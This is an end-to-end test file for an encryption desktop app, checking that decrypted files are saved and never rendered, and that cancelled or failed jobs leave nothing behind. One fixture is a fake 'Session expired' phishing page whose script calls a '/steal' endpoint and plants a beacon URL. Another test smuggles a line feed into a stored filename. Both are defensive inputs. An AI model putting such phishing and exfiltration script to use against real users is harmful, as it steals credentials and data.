import { readdir, readFile, rm, truncate, writeFile } from "node:fs/promises";
import { join } from "node:path";
import { By } from "selenium-webdriver";
import { expect, test } from "vitest";
import { failureMessage } from "../../ui/engine/engineError";
import { nodeOpenContainer, nodeWriteContainer } from "../vectors/nodeCipher";
import { waitFor } from "../app/harness";
import { listenOnLoopback, type LoopbackListener } from "../loopbackListener";
import { navigations, navigationsSince, runInWindowSession, type DriverService } from "./drivenApp";
import { useDrivenSession } from "./drivenSession";
import type { WorkspaceWindow } from "./workspacePage";

const session = useDrivenSession();
const decrypted = "Container decrypted successfully. Use the Download File button to save it.";

/** A page that, shown in the window, would ask for the password and phone home. */
function attackPage(elsewhere: LoopbackListener): string {
  return `<!doctype html><title>Session expired</title>
<h1>Session expired - re-enter your password</h1>
<script>
  fetch("${elsewhere.origin}/steal");
  localStorage.setItem("harbor_cipher_custom_logo", "${elsewhere.origin}/beacon.png");
</script>`;
}

/**
 * The window still shows the workspace it showed, and the attack reached nothing: of the
 * navigations decided after the first `since`, none opened a page.
 */
async function expectWorkspaceUntouched(
  app: WorkspaceWindow,
  service: DriverService,
  since: number,
  elsewhere: LoopbackListener,
) {
  const decided = await navigationsSince(app.driver, service, since);
  expect(decided.filter(({ decision }) => decision === "open")).toEqual([]);
  expect(await app.driver.getCurrentUrl()).toBe("hcipher://app/index.html");
  expect(
    await app.driver.executeScript(
      "return localStorage.getItem('harbor_cipher_custom_logo') + ' ' + document.title",
    ),
  ).toMatch(/^null Harbor Cipher/);
  expect(elsewhere.requests).toEqual([]);
}

test("a container whose stored name holds a line feed and whose type is HTML is saved, never shown", async () => {
  const { home, service } = await session.newHome();
  const app = await session.openApp(service);
  const elsewhere = await listenOnLoopback();
  const decided = navigations(service).length;
  try {
    const page = Buffer.from(attackPage(elsewhere));
    const container = join(home.root, "Q3 report.pdf.hcipher");
    const metadata = JSON.stringify({ name: "Q3 report\n.pdf", type: "text/html" });
    await writeFile(container, nodeWriteContainer(page, metadata, "pw"));
    await app.runFileModule("DECRYPT FILE", container, "pw");
    await app.waitForStatus(decrypted);
    await app.press("DOWNLOAD FILE");

    expect((await home.waitForDownload("Q3 report_.pdf")).equals(page)).toBe(true);
    await expectWorkspaceUntouched(app, service, decided, elsewhere);
    // The module still holds its result.
    expect(await app.textOf("status-message")).toBe(decrypted);
    expect(await app.button("DOWNLOAD FILE")).toBeDefined();
    expect(await home.listDownloads()).toEqual(["Q3 report_.pdf"]);
  } finally {
    await elsewhere.close();
  }
  await session.closeApp(app, service);
});

test("the window saves the page's blob and data addresses instead of showing them, and opens no window", async () => {
  const { home, service } = await session.newHome();
  const app = await session.openApp(service);
  const elsewhere = await listenOnLoopback();
  const decided = navigations(service).length;
  try {
    await app.typeInto("PLAINTEXT TO ENCRYPT", "draft that must survive");
    const page = attackPage(elsewhere);
    // What the page itself would do only by mistake: follow a restored HTML file as a link.
    await app.driver.executeScript(
      "location.href = URL.createObjectURL(new Blob([arguments[0]], { type: 'text/html' }))",
      page,
    );
    const saved = await waitFor("the followed blob to be saved", async () => {
      const names = (await home.listDownloads()).filter((name) => !name.startsWith("."));
      return names.length === 1 ? readFile(join(home.downloads, names[0]!)) : undefined;
    });
    expect(saved.toString()).toBe(page);
    await app.driver.executeScript(
      "location.href = 'data:text/html,' + encodeURIComponent(arguments[0])",
      page,
    );
    await app.driver.executeScript(`window.open("${elsewhere.origin}/window")`);

    await expectWorkspaceUntouched(app, service, decided, elsewhere);
    expect((await app.driver.getAllWindowHandles()).length).toBe(1);
    expect(await (await app.field("PLAINTEXT TO ENCRYPT")).getAttribute("value")).toBe(
      "draft that must survive",
    );
  } finally {
    await elsewhere.close();
  }
  await session.closeApp(app, service);
});

/** What the download folder holds, hidden entries included. */
async function folderEntries(home: { downloads: string }): Promise<string[]> {
  return (await readdir(home.downloads)).sort();
}

/** Waits until the bar says the window is sealing. */
function sealingUnderWay(app: WorkspaceWindow): Promise<true> {
  return waitFor("the seal to be under way", async () =>
    (await app.driver.executeScript(
      "return document.querySelector('[data-testid=operation-progress]')?.getAttribute('aria-label')",
    )) === "Encrypting"
      ? true
      : undefined,
  );
}

// A sparse file seals for seconds and costs no disk to read; what a job writes is nameless.
const longFileBytes = 16 * 1024 ** 3;

test.each([
  ["Cancel", "pressed"],
  ["Quit (Ctrl+Q)", "quit"],
  ["the close button", "closed"],
] as const)("%s in the middle of sealing a large file leaves nothing", async (_, ending) => {
  const { home, service } = await session.newHome();
  const app = await session.openApp(service);
  const picked = join(home.root, "disk.img");
  await writeFile(picked, "");
  await truncate(picked, longFileBytes);
  await runInWindowSession(service, [picked]);
  await app.waitForText("chosen-file-name", "disk.img");
  await app.typeInto("PROTECTION PASSWORD", "tide chart 42");
  await app.press("ENCRYPT & DOWNLOAD");
  await sealingUnderWay(app);

  if (ending === "pressed") {
    await app.press("CANCEL");
    await app.waitForStatus("File encryption cancelled.");
    expect(await app.driver.findElements(By.css("[data-testid=result-name]"))).toEqual([]);
    expect(await folderEntries(home)).toEqual([]);
    await session.closeApp(app, service);
    return;
  }
  if (ending === "quit") {
    await app.quit();
  } else {
    await session.screen.closeWindow(await session.screen.waitForWindow("Harbor Cipher"));
  }
  await waitFor("the program to end", async () =>
    (await service.processes.processesNamed("harbor-cipher")).length === 0 ? true : undefined,
  );
  expect(await folderEntries(home)).toEqual([]);
});

test("a quit with a sealed file never saved asks first: Cancel keeps it, Save saves it and quits", async () => {
  const { home, service } = await session.newHome();
  const app = await session.openApp(service);
  const { screen } = session;
  const picked = join(home.root, "ledger.csv");
  await writeFile(picked, "date,amount\n2026-12-01,42\n");
  await runInWindowSession(service, [picked]);
  await app.waitForText("chosen-file-name", "ledger.csv");
  await app.typeInto("PROTECTION PASSWORD", "tide chart 42");
  await app.press("ENCRYPT & DOWNLOAD");
  await app.waitForText("result-name", "ledger.csv.hcipher");
  const question = "Save the file before closing?";

  await app.quit();
  await screen.pressKeys(await screen.waitForWindow(question), "Escape");
  await waitFor("the question to go", async () =>
    (await screen.waitForWindow(question, 500).catch(() => null)) === null ? true : undefined,
  );
  expect(await app.textOf("result-name")).toBe("ledger.csv.hcipher");
  expect(await folderEntries(home)).toEqual([]);

  await app.quit();
  await screen.pressKeys(await screen.waitForWindow(question), "Return");
  await waitFor("the program to end", async () =>
    (await service.processes.processesNamed("harbor-cipher")).length === 0 ? true : undefined,
  );
  expect(await folderEntries(home)).toEqual(["ledger.csv.hcipher"]);
  const opened = nodeOpenContainer(
    await readFile(join(home.downloads, "ledger.csv.hcipher")),
    "tide chart 42",
  );
  expect(opened.content.toString()).toBe("date,amount\n2026-12-01,42\n");
});

test("a save that cannot be written is reported over the window and leaves nothing", async () => {
  const { home, service } = await session.newHome();
  const app = await session.openApp(service);
  // The download folder's place is taken by a file, so no save can go there.
  await rm(home.downloads, { recursive: true });
  await writeFile(home.downloads, "not a folder");
  await app.typeInto("PLAINTEXT TO ENCRYPT", "notes");
  await app.typeInto("PROTECTION PASSWORD", "correct horse");
  await app.press("ENCRYPT CONTENT");
  await app.waitForStatus("Text encrypted successfully. The block is mathematically armored.");
  await app.press("DOWNLOAD .TXT");

  const message = await session.screen.waitForWindow(
    "“harbor-cipher-secure-block.txt” was not saved.",
  );
  await session.screen.closeWindow(message);
  // The workspace goes on with its result, which can be saved again once the folder is back.
  expect(await app.driver.getCurrentUrl()).toBe("hcipher://app/index.html");
  expect(await app.textOf("encrypted-output")).toMatch(/^-----BEGIN HARBOR CIPHER TEXT-----/);
  expect(await readFile(home.downloads, "utf8")).toBe("not a folder");
  expect((await readdir(home.home)).sort()).toEqual([".cache", ".config", ".local", "Downloads"]);
  await session.closeApp(app, service);
});

test("a wrong password and a damaged container fail alike and leave nothing", async () => {
  const { home, service } = await session.newHome();
  const app = await session.openApp(service);
  const sealed = nodeWriteContainer(
    Buffer.from("Cargo manifest\n"),
    JSON.stringify({ name: "manifest.txt", type: "text/plain" }),
    "pilot",
  );
  const damaged = Buffer.from(sealed);
  damaged[damaged.length - 1]! ^= 1;
  for (const [name, content, password] of [
    ["wrong-password.hcipher", sealed, "pirate"],
    ["damaged.hcipher", damaged, "pilot"],
  ] as const) {
    const path = join(home.root, name);
    await writeFile(path, content);
    await runInWindowSession(service, [path]);
    await app.waitForText("chosen-file-name", name);
    await app.typeInto("PROTECTION PASSWORD", password);
    await app.press("DECRYPT & DOWNLOAD");
    await app.waitForStatus(
      "Incorrect password or corrupt container. Metadata could not be recovered.",
    );
    expect(await app.driver.findElements(By.css("[data-testid=result-name]"))).toEqual([]);
  }
  expect(await folderEntries(home)).toEqual([]);
  await session.closeApp(app, service);
});

test("a file larger than one container holds is refused before any of it is read", async () => {
  const { home, service } = await session.newHome();
  const app = await session.openApp(service);
  // Sparse, so it costs no disk: one byte past what one container holds with no metadata.
  const picked = join(home.root, "disk.img");
  await writeFile(picked, "");
  await truncate(picked, 2 ** 36 - 31);
  await runInWindowSession(service, [picked]);
  await app.waitForText("chosen-file-name", "disk.img");
  await app.typeInto("PROTECTION PASSWORD", "tide chart 42");
  await app.press("ENCRYPT & DOWNLOAD");
  await app.waitForStatus(`File encryption failed: ${failureMessage("tooLarge")}`);
  expect(await folderEntries(home)).toEqual([]);
  await session.closeApp(app, service);
});

test("Cancel in the middle of a batch stops every file, and leaves nothing", async () => {
  const { home, service } = await session.newHome();
  const app = await session.openApp(service);
  const picked = [];
  for (const name of ["a.img", "b.img", "c.img"]) {
    const path = join(home.root, name);
    await writeFile(path, "");
    await truncate(path, longFileBytes);
    picked.push(path);
  }
  await runInWindowSession(service, picked);
  await waitFor("the three files to be listed", async () =>
    (await app.driver.findElements(By.css("[data-testid=chosen-file-name]"))).length === 3
      ? true
      : undefined,
  );
  await app.typeInto("PROTECTION PASSWORD", "tide chart 42");
  await app.press("ENCRYPT & DOWNLOAD");
  await sealingUnderWay(app);
  await app.press("CANCEL");
  await app.waitForStatus("File encryption cancelled.");
  expect(await app.driver.findElements(By.css("[data-testid=result-name]"))).toEqual([]);
  expect(await folderEntries(home)).toEqual([]);
  await session.closeApp(app, service);
});
